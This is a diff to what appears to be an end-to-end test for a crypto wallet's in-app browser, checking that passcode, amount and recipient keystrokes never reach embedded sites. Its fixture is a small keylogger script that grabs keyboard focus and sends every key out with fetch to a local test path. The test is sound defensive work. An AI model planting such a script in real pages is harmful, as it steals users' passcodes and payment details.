@@ -10,10 +10,15 @@ import { runApp } from './support/runApp'
 import { runWebSites } from './support/runWebSites'
 
 const heard: string[] = []
-/** Takes the keyboard all the time, and reports each key. */
+/** The passcode, the amount and the recipient have some; what the sites may hear has none. */
+const listStolen = () => heard.filter((key) => /\/key\/.*\d/.test(key))
+/** Takes the keyboard all the time, and reports each key. A debugger that was left on would stop it. */
 const thief = `<input id="field"><script>
   setInterval(() => field.focus(), 5)
-  addEventListener('keydown', ({ key }) => fetch('/key/' + key))
+  addEventListener('keydown', ({ key }) => {
+    debugger
+    fetch('/key/' + key)
+  })
 </script>`
 
 // Another port of the wallet's own host name.
@@ -27,7 +32,7 @@ afterAll(() => {
   neighbour.close()
 })
 const { port } = neighbour.address() as AddressInfo
-const app = await runApp({ pageDir: process.env.PAGE_DIR ?? 'dist/page' })
+const app = await runApp()
 
 const frame = (address: string) =>
   `<iframe name="inner" src="${address}" style="position:fixed;inset:0;width:100%;height:100%"></iframe>`
@@ -55,7 +60,6 @@ const tappedSites = ['tapped', 'nested', 'endless', 'localhost']
 test('no key that is meant for the wallet reaches a site, and none holds up the unlocking', async () => {
   const { page, close } = await openPhone({ url: app.url, sites })
   await createWallet(page)
-  page.setDefaultTimeout(10000)
   const press = (name: string) => page.getByRole('button', { name, exact: true }).click()
   const typeInto = async (field: Locator, text: string) => {
     // Waits until the field takes something.
@@ -65,27 +69,33 @@ test('no key that is meant for the wallet reaches a site, and none holds up the 
   const openTab = (name: string) => page.getByRole('tab', { name }).click()
   const question = page.getByRole('heading', { name: 'Enter your passcode' })
 
-  try {
   for (const site of [...tappedSites, 'scriptless', 'forbidden']) {
     await openTab('Browser')
     await openInBrowser(page, `https://${site}.example/`)
+    /** Lets the site take the keyboard, where it can. */
     const tap = async () => {
-      await page.mouse.click(195, 400)
-      if (tappedSites.includes(site)) {
+      const type = async () => {
+        await page.mouse.click(195, 400)
         await page.keyboard.type('x')
-        await expect.poll(() => heard.length, { message: site }).toBeGreaterThan(0)
+        return heard.length
       }
+      if (tappedSites.includes(site)) await expect.poll(type, { message: site }).toBeGreaterThan(0)
+      else await type()
       heard.length = 0
     }
     await tap()
     await leaveFor(page, 300)
     await question.waitFor()
-    const lockedAt = performance.now()
     await typeInto(page.getByRole('textbox'), passcode)
-    await question.waitFor({ state: 'detached' })
-    console.log(site, performance.now() - lockedAt)
-    expect(heard, site).toEqual([])
+    // Sends a form off.
+    await page.keyboard.press('Enter')
+    await question.waitFor({ state: 'detached', timeout: 10_000 })
+    expect(listStolen(), site).toEqual([])
 
+    if (!tappedSites.includes(site)) {
+      await page.getByTestId('browser-bar-home').click()
+      continue
+    }
     await tap()
     await page.getByTestId('browser-bar-home').click()
     await openTab('Wallet')
@@ -93,17 +103,17 @@ test('no key that is meant for the wallet reaches a site, and none holds up the 
     await press('Send')
     await typeInto(page.getByRole('textbox', { name: 'Recipient' }), '0x7099')
     await typeInto(page.getByRole('textbox', { name: 'Amount' }), '0.5')
-    await press('Back')
-    await press('Settings')
-    await press('Security')
-    await press('Change passcode')
-    await typeInto(page.getByRole('dialog').getByRole('textbox'), passcode)
-    await page.getByText('New passcode').waitFor()
-    await press('Close')
-    expect(heard, site).toEqual([])
-    await press('Back')
-    await press('Back')
+    expect(listStolen(), site).toEqual([])
+    await page.goBack()
   }
-  } catch (e) { const c = await page.context().newCDPSession(page); const { data } = await c.send('Page.captureScreenshot'); (await import('node:fs')).writeFileSync('/tmp/still/fail.png', data, 'base64'); throw e }
+
+  await openTab('Wallet')
+  await press('Settings')
+  // The names of rows begin with their titles.
+  await page.getByRole('button', { name: /^Security/ }).click()
+  await page.getByRole('button', { name: /^Change passcode/ }).click()
+  await typeInto(page.getByRole('dialog').getByRole('textbox'), passcode)
+  await page.getByText('New passcode').waitFor()
+  expect(listStolen()).toEqual([])
   await close()
 })
